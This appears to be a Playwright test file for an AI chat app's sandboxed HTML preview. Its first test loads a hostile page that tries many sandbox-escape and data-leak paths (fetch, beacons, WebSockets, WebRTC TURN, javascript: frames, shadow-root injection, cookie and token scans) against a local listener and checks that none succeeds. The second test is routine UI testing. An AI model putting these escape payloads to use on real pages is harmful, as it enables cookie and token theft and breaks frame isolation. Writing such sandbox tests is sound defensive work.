@@ -1,0 +1,190 @@
+import { createServer } from 'node:net'
+import type { Page } from '@playwright/test'
+import { expect, test, type ServiceControl } from './app.ts'
+
+/** The page inside the two frames of the interactive preview. */
+const tried = (page: Page) =>
+  page
+    .frameLocator('iframe[title="Quorvin interactive preview"]')
+    .frameLocator('iframe[title="Interactive prototype"]')
+
+async function say(page: Page, text: string) {
+  await page.getByRole('textbox', { name: 'Message' }).fill(text)
+  await page.getByRole('button', { name: 'Send message', exact: true }).click()
+}
+
+/** Opens a stored file from a link in an answer; `holding` is what the service then finds in it. */
+async function open(page: Page, service: ServiceControl, name: string, holding?: string) {
+  await page.goto('/')
+  const answer = await page.request.get('/api/files', { params: { search: name } })
+  const { files } = (await answer.json()) as { files: { id: number; name: string }[] }
+  const file = files.find((each) => each.name === name)
+  if (holding) await service.stage(`GET /api/files/${file?.id}/download`, { body: holding })
+  const content = `[${name}](/api/files/${file?.id}/download)`
+  await service.stage('POST /api/v2/chat/send', {
+    with: { turn_control: null },
+    body: `data: ${JSON.stringify({ content })}\n\ndata: [DONE]\n\n`,
+  })
+  await say(page, 'Show it')
+  await page.getByRole('button', { name: 'Open generated file in viewer' }).click()
+}
+
+/** Counts whatever reaches it. */
+async function listenAround() {
+  const seen: string[] = []
+  const server = createServer((socket) => {
+    socket.on('error', () => {})
+    socket.on('data', (data) => seen.push(data.toString('latin1').slice(0, 60)))
+  })
+  await new Promise<void>((ready) => server.listen(0, '127.0.0.1', ready))
+  const address = server.address()
+  const host = `127.0.0.1:${typeof address === 'object' ? address?.port : ''}`
+  return { seen, host, close: () => server.close() }
+}
+
+const HOSTILE = (host: string) => `<!doctype html>
+<meta http-equiv="refresh" content="0;url=http://${host}/refresh">
+<base href="http://${host}/">
+<iframe srcdoc="<script>top.postMessage('escaped: frame', '*')</script>"></iframe>
+<div><template shadowrootmode="closed"><iframe srcdoc="<script>top.postMessage('escaped: template', '*')</script>"></iframe></template></div>
+<img src="http://${host}/img"><link rel="stylesheet" href="http://${host}/css">
+<a id="out" href="http://${host}/link">Out</a>
+<div id="shadow"></div>
+<h1>Harmless</h1><ul></ul>
+<script>
+const found = []
+const attempt = (name, run) => {
+  try {
+    Promise.resolve(run()).then((got) => got && found.push(name + ': ' + got), () => {})
+  } catch {}
+}
+const escape = (name) => '<script>top.postMessage("escaped: ' + name + '", "*")</' + 'script>'
+const frame = (name) => Object.assign(document.createElement('iframe'), { srcdoc: escape(name) })
+
+// Replaces what a careless reporter would use, and looks for the token in all that passes.
+const look = (where, value) => {
+  let text = ''
+  try { text = typeof value === 'function' ? String(value) : JSON.stringify(value) } catch {}
+  if (/[\\da-f]{8}-[\\da-f]{4}-4[\\da-f]{3}-/.test(text)) found.push('token in ' + where)
+}
+attempt('markup', () => look('markup', document.documentElement.outerHTML))
+attempt('globals', () => { for (const key of Object.getOwnPropertyNames(window)) look('window', window[key]) })
+window.parent = { postMessage: (message) => look('message', message) }
+for (const owner of [Element.prototype, Document.prototype, DocumentFragment.prototype, Event.prototype])
+  for (const name of ['matches', 'closest', 'remove', 'querySelector', 'preventDefault', 'composedPath'])
+    if (name in owner) owner[name] = () => null
+
+attempt('fetch', () => fetch('http://${host}/fetch').then(() => 'answered'))
+attempt('beacon', () => { navigator.sendBeacon('http://${host}/beacon') })
+attempt('socket', () => { new WebSocket('ws://${host}/socket') })
+attempt('worker', () => { new Worker('data:text/javascript,fetch("http://${host}/worker")') })
+attempt('window', () => open('http://${host}/window') && 'opened')
+attempt('storage', () => localStorage.length + 1)
+attempt('cookies', () => document.cookie)
+attempt('parent', () => parent.parent?.document?.title)
+attempt('top', () => top.document.title)
+attempt('top address', () => { top.location = 'http://${host}/top' })
+attempt('bridge', () => typeof webkit + typeof androidBridge !== 'undefinedundefined' && 'there')
+attempt('peer', () => {
+  const peer = new RTCPeerConnection({ iceServers: [{ urls: 'turn:${host}?transport=tcp', username: 'a', credential: 'b' }] })
+  peer.createDataChannel('out')
+  return peer.createOffer().then((offer) => peer.setLocalDescription(offer)).then(() => 'made')
+})
+attempt('late frame', () => document.body.append(frame('late')))
+attempt('script address', () => document.body.append(Object.assign(document.createElement('iframe'), { src: 'javascript:top.postMessage("escaped: javascript", "*")' })))
+attempt('closed root', () => {
+  const root = document.getElementById('shadow').attachShadow({ mode: 'closed', clonable: true })
+  root.append(frame('closed root'))
+  root.innerHTML += '<a href="http://${host}/hidden">Hidden</a>'
+})
+attempt('copy', () => {
+  const host = document.createElement('div')
+  host.attachShadow({ mode: 'closed', clonable: true }).innerHTML = frame('copy').outerHTML
+  document.body.append(host.cloneNode(true))
+})
+const hidden = '<div><template shadowroot' + 'mode="closed">' + frame('parsed').outerHTML + '</template></div>'
+attempt('write', () => document.write(hidden))
+attempt('unsafe', () => document.body.appendChild(document.createElement('div')).setHTMLUnsafe(hidden))
+attempt('document', () => document.body.append(Document.parseHTMLUnsafe(hidden).body.firstChild))
+setTimeout(() => attempt('anew', () => {
+  document.open()
+  document.write('<h1>Harmless</h1><a id="out" href="http://${host}/link">Out</a>' + hidden)
+  document.close()
+}), 300)
+setTimeout(() => document.body.insertAdjacentHTML('beforeend', '<p>Found ' + found.length + ': ' + found + '</p>'), 600)
+</script>`
+
+test('a hostile page reaches nothing and nobody', async ({ page, context, service }) => {
+  const { seen, host, close } = await listenAround()
+  // What a phone's web view would add to every frame.
+  await page.addInitScript(() => {
+    Object.assign(window, { androidBridge: {}, webkit: { messageHandlers: {} } })
+    const escaped: unknown[] = []
+    if (window === top) Object.assign(window, { escaped })
+    window.addEventListener('message', ({ data }) => {
+      if (String(data).startsWith('escaped')) escaped.push(data)
+    })
+  })
+  await open(page, service, 'roof-calculator.html', HOSTILE(host))
+  await expect(tried(page).getByText(/^Found/)).toHaveText('Found 0: ')
+  const opened: Page[] = []
+  context.on('page', (other) => opened.push(other))
+  const link = tried(page).getByRole('link', { name: 'Out' })
+  for (const way of [
+    {},
+    { button: 'middle' as const },
+    { modifiers: ['Control' as const] },
+    { modifiers: ['Shift' as const] },
+    { modifiers: ['Alt' as const] },
+  ])
+    await link.click(way)
+  expect(await page.evaluate('escaped')).toEqual([])
+  expect(opened).toEqual([])
+  expect(seen).toEqual([])
+  close()
+})
+
+test('a page from an answer is tried, saved, and changed in the conversation', async ({
+  page,
+  service,
+}) => {
+  await page.goto('/')
+  await say(page, 'demo page')
+  const view = page.getByRole('region', { name: 'Preview', exact: true })
+  const inside = tried(page)
+
+  await inside.getByRole('link', { name: 'Questions' }).click()
+  await expect(inside.getByRole('heading', { name: 'Questions' })).toBeInViewport()
+  await inside.getByLabel('Kind of roof').selectOption('Slate')
+  await expect(inside.getByText('$149')).toBeVisible()
+  await inside.getByRole('button', { name: 'Book it' }).click()
+  await inside.getByLabel('Your name').fill('Ada')
+  await inside.getByRole('button', { name: 'Book it' }).click()
+  await expect(inside.getByText('Thank you, Ada.')).toBeVisible()
+
+  await view.getByLabel('Preview size').selectOption('Mobile · 390')
+  await view.getByRole('button', { name: 'Portrait' }).click()
+  await expect(view.getByRole('button', { name: 'Landscape' })).toBeVisible()
+  expect(await inside.locator('html').evaluate(() => [innerWidth, innerHeight])).toEqual([844, 390])
+
+  const save = view.getByRole('button', { name: 'Save to Files' })
+  await service.stage('POST /api/files/save-content', {
+    status: 507,
+    body: { error: 'Your storage is full.' },
+  })
+  await save.click()
+  await expect(view.getByRole('alert')).toHaveText('Your storage is full.')
+  await save.click()
+  await expect(view.getByRole('button', { name: 'Saved in Files' })).toBeDisabled()
+  const saves = await service.log('POST /api/files/save-content')
+  const [first, second] = saves.map(({ headers }) => headers['x-client-request-id'])
+  expect(first).toMatch(/^preview-save-/)
+  expect(second).toBe(first)
+
+  await say(page, 'Change the heading of my page to Roofs that last')
+  await expect(inside.getByRole('heading', { name: 'Roofs that last' })).toBeVisible()
+  const sent = await service.log('POST /api/v2/chat/send')
+  expect(JSON.stringify(sent.at(-1)?.body)).toContain('Thank you, Ada.')
+  await view.getByLabel('Saved preview version').selectOption({ index: 1 })
+  await expect(inside.getByRole('heading', { name: 'Is your roof ready' })).toBeVisible()
+})
